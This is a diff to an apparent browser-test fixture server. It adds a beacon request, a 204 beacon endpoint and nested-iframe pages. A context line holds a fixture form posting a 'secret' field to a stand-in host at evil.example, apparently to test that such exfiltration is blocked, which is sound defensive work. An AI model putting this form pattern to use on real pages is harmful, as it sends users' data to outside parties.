@@ -82,9 +82,13 @@ const count = await new Promise((resolve) => {
   request.onerror = () => resolve('failed');
   request.send();
 });
+navigator.sendBeacon('https://' + 'spa.example/beacon', 'seen');
 history.pushState({ step: 2 }, '', '/page/2');
 await document.fonts.load('16px Fixture');
 document.body.dataset.done = [label, data.items.join('+'), count, location.pathname, document.fonts.check('16px Fixture')].join(' ');`);
+        return;
+      case '/beacon':
+        res.writeHead(204).end();
         return;
       case '/module.js':
         res.writeHead(200, { 'Content-Type': 'text/javascript' });
@@ -162,6 +166,11 @@ for (const target of [parent, top]) {
 <form id="steal" method="post" action="https://evil.example/steal"><input name="secret" value="1"><button id="send">send</button></form>
 </body></html>`,
     ),
+  'nested.example': (_req, res) =>
+    html(res, '<!doctype html><title>Outer</title><p>Outer page</p><iframe id="inner" src="https://inner.example/"></iframe>'),
+  'inner.example': (_req, res, url) =>
+    html(res, url.pathname === '/two' ? '<!doctype html><p>Inner two</p>' : '<!doctype html><a id="next" href="https://inner.example/two">next</a>'),
+
   'evil.example': (_req, res) => html(res, '<!doctype html><title>Evil</title><p>Evil</p>'),
 
   'public.example': (_req, res, url) => {
